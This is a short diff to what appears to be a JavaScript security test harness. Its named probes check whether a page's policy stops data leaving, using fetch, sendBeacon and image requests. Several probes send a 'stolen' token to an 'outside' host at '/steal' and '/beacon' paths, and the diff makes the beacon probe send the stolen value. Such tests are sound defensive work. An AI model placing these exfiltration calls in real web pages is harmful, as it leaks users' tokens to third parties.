@@ -47,7 +47,11 @@ const SCRIPT = String.raw`(function () {
     ['send-token-out', function () {
       return fetch(outside + '/steal?token=' + encodeURIComponent(stolen()), { mode: 'no-cors' }).then(function () { return true; });
     }],
-    ['beacon-out', function () { return navigator.sendBeacon(outside + '/beacon', 'x'); }],
+    ['beacon-out', function () {
+      // A beacon is queued whatever the policy says; whether it left is seen outside the page.
+      navigator.sendBeacon(outside + '/beacon', stolen() || 'x');
+      return false;
+    }],
     ['image-out', function () {
       return new Promise(function (resolve) {
         var image = new Image();
